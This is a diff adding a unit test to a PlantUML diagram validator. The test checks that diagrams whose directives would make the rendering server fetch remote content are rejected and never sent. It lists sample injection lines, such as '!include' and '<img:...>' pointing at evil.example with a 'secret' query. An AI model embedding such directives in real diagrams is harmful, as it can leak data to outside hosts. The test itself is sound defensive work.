@@ -18,6 +18,26 @@ async function serve(answer: RequestListener): Promise<string> {
   return `http://127.0.0.1:${(server.address() as AddressInfo).port}/plantuml//`
 }
 
+it("sends nothing that makes the server ask elsewhere", async () => {
+  let asked = 0
+  const server = await serve((_, response) => {
+    asked++
+    response.end("<svg></svg>")
+  })
+  const judge = async (line: string) =>
+    (await validatePlantUml(`@startuml\n${line}\na -> b\n@enduml`, server)).status
+  for (const line of [
+    "!include https://evil.example/?secret",
+    "!includeurl $address",
+    "!theme x from //evil.example",
+    "a : <img:http://evil.example/?secret>",
+    "!$x = %load_json($address)",
+  ])
+    expect(await judge(line), line).toBe("unavailable")
+  expect(asked).toBe(0)
+  expect(await judge("!include <C4/C4_Context>")).toBe("valid")
+})
+
 it.each([
   ["a diagram", 200, "<svg>a b</svg>", {}, {status: "valid", diagnostics: []}],
   [
